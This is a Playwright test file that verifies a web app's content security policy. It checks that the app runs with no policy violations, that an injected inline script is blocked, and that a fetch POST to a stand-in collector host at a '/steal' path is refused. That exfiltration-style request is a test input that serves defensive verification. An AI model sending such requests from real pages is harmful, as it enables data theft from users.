// The built page's content security policy: what it refuses, and that the app with every one of
// its services on runs inside it without a single refusal.
import type { Page } from '@playwright/test';
import { test, expect, acceptAgreement } from './fixtures';

interface Violation {
  readonly directive: string;
  readonly blocked: string;
}

/** Every refusal the page's policy makes, from before the page's first script. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  });
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

const topPage = (page: Page, name: string) => page.locator('.page-host[data-top="true"]').getByRole('region', { name });

test('the app starts, pings, reports and opens its pages without one refusal', async ({ page, appLog, backend }) => {
  const violations = await watchViolations(page);
  await acceptAgreement(page);
  await page.goto('/');
  await expect(page.locator('section.page-frame').first()).toBeVisible();
  await appLog.waitFor('v3-app-launch');
  await appLog.waitFor('ad-impression banner');
  expect(backend.requests.some((url) => url.pathname === '/v3/ping/')).toBe(true);
  // A gallery's pictures, the viewer and a packaged page in the web view.
  await page.locator('.gallery-cell button').first().click();
  await expect(page.getByRole('button', { name: /wallpaper/i }).first()).toBeVisible();
  await page.goto('/custompage_1699353439_b7a0a0585a');
  await expect(topPage(page, 'Web view page').frameLocator('iframe').getByRole('heading', { name: 'Privacy Policy' })).toBeVisible();
  expect(await violations()).toEqual([]);
});

test('an injected inline script does not run', async ({ page, allowConsoleErrors }) => {
  allowConsoleErrors(/Content Security Policy/);
  const violations = await watchViolations(page);
  await acceptAgreement(page);
  await page.goto('/');
  await expect(page.locator('section.page-frame').first()).toBeVisible();
  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    const refused = new Promise((resolve) => document.addEventListener('securitypolicyviolation', resolve, { once: true }));
    document.body.append(script);
    await refused;
    return (window as unknown as { __injected?: boolean }).__injected === true;
  });
  expect(ran).toBe(false);
  expect(await violations()).toEqual([expect.objectContaining({ directive: 'script-src-elem', blocked: 'inline' })]);
});

test('a request to a host the app does not use is refused by the page, not the network', async ({ page, backend, allowConsoleErrors }) => {
  allowConsoleErrors(/Content Security Policy/);
  const violations = await watchViolations(page);
  await acceptAgreement(page);
  await page.goto('/');
  await expect(page.locator('section.page-frame').first()).toBeVisible();
  const failed = await page.evaluate(() =>
    fetch('https://collector.elsewhere.example/steal', { method: 'POST', body: 'x' }).then(
      () => false,
      () => true,
    ),
  );
  expect(failed).toBe(true);
  expect(await violations()).toContainEqual({ directive: 'connect-src', blocked: 'https://collector.elsewhere.example/steal' });
  // The fixture answers every host that leaves the machine: it never saw this one.
  expect(backend.requests.some((url) => url.hostname === 'collector.elsewhere.example')).toBe(false);
});
